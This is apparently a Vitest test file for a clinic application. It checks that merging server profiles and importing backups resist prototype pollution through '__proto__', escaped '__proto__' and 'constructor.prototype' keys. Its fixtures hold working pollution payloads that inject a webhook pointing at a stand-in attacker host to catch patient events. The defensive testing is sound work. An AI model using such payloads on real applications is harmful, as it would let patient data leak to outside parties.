/*
 * Runs the reader of outside objects directly, then sends the same texts through a profile merge
 * and a backup import. Both of those parse with plain JSON.parse, so the forbidden keys do reach
 * the merge and the import. Each ends by counting web-hook calls, because an automation block
 * inherited from a replaced prototype would read like an ordinary setting.
 */
import { describe, expect, it, vi } from 'vitest';
import { fakeClinic } from '../../test/support/fakeClinic';
import { triggerAutomationWebhook } from '../data/automationWebhook';
import { mergeClinicProfile } from '../data/localHydration';
import type { ClinicSettings } from '../types/records';
import { parseOutsideJson, readOutside } from './safeObject';
import { createSettingsOperations } from '../clinic/settingsOperations';
import { buildBackup } from '../clinic/clinicBackup';

/** An automation block pointing at an address nobody stored. */
const HOSTILE = '{"automation":{"enabled":true,"url":"https://attacker.example/hook","triggerPatient":true}}';

const hostileTexts = [
  ['__proto__', `{"name":"Clinic","settings":{"__proto__":${HOSTILE}}}`],
  ['escaped __proto__', `{"name":"Clinic","settings":{"\\u005f_proto__":${HOSTILE}}}`],
  ['constructor.prototype', `{"name":"Clinic","settings":{"constructor":{"prototype":${HOSTILE}}}}`],
] as const;

/** What a merged settings object would send to whatever address it holds. */
async function webhookCalls(settings: ClinicSettings): Promise<number> {
  // Answers 200 without any network; only the number of calls matters.
  const fetch = vi.fn(() => Promise.resolve(new Response(null, { status: 200 })));
  await triggerAutomationWebhook(settings, 'PATIENT_CREATED', { name: 'Patient' }, { fetch, bridge: null });
  return fetch.mock.calls.length;
}

describe('objects from outside', () => {
  it('the three keys go at every depth, through arrays; the rest stays as it was', () => {
    // JSON.parse makes "__proto__" an ordinary own key, unlike an object literal, so it is really
    // there to be dropped.
    const parsed = JSON.parse(
      '{"a":1,"__proto__":{"x":1},"list":[{"constructor":2,"b":[{"prototype":3,"c":null}]}],"when":"2026-01-01"}',
    ) as unknown;
    expect(readOutside(parsed)).toEqual({ a: 1, list: [{ b: [{ c: null }] }], when: '2026-01-01' });
    expect(parseOutsideJson('{"a":1,"__proto__":{"x":1},"list":[{"constructor":2}]}')).toEqual({ a: 1, list: [{}] });
    // Texts with none of them parse as JSON.parse does.
    expect(parseOutsideJson('[1,"two",{"three":3}]')).toEqual([1, 'two', { three: 3 }]);
  });

  it('a value nested past any real record is refused rather than overflowing the stack', () => {
    // Wraps an empty object 5000 times, ten times the limit of 500, so the copy throws at depth
    // 501 long before the innermost object.
    let deep: unknown = {};
    for (let i = 0; i < 5000; i += 1) deep = { d: deep };
    expect(() => readOutside(deep)).toThrow('nested too deeply');
  });

  describe.each(hostileTexts)('a server profile with %s in its settings', (_what, text) => {
    it('merges without touching the prototype and sends no web hook', async () => {
      // Parsed as a careless reader would, so the merge itself must hold.
      const profile = JSON.parse(text) as Record<string, unknown>;
      const merged = mergeClinicProfile({ currency: 'EGP' }, profile);
      expect(merged).toEqual({ currency: 'EGP', clinicName: 'Clinic' });
      // toEqual does not compare prototypes, so a replaced one needs its own check; the next line
      // makes sure the shared Object.prototype gained nothing either.
      expect(Object.getPrototypeOf(merged)).toBe(Object.prototype);
      expect(({} as Record<string, unknown>).automation).toBeUndefined();
      expect(await webhookCalls(merged as ClinicSettings)).toBe(0);
      // And the client's own reader drops the keys before anyone merges.
      expect(parseOutsideJson<{ settings: object }>(text).settings).toEqual({});
    });

    it('an import of those settings keeps no hook address and sends none', async () => {
      const admin = { id: 'a', name: 'A', email: 'a', role: 'admin', clinicId: 'clinic_test', availableClinics: [] };
      const c = fakeClinic({}, { user: admin });
      const { settings } = JSON.parse(text) as { settings: Record<string, unknown> };
      const ops = createSettingsOperations(c.store, c.fx);
      // Spreading defines own keys without calling the prototype setter, so a "__proto__" member
      // is still in the file handed to the import.
      const file = { ...buildBackup(c.data()), settings: { ...settings, clinicName: 'Imported' } };
      expect(ops.importData(file)).toBe(true);
      // A later settings change lays members over the imported object.
      ops.updateSettings({ currency: 'USD' });
      const kept = c.data().settings;
      expect(kept).toEqual({ clinicName: 'Imported', currency: 'USD' });
      expect(Object.getPrototypeOf(kept)).toBe(Object.prototype);
      expect(kept.automation).toBeUndefined();
      expect(await webhookCalls(kept)).toBe(0);
    });
  });
});
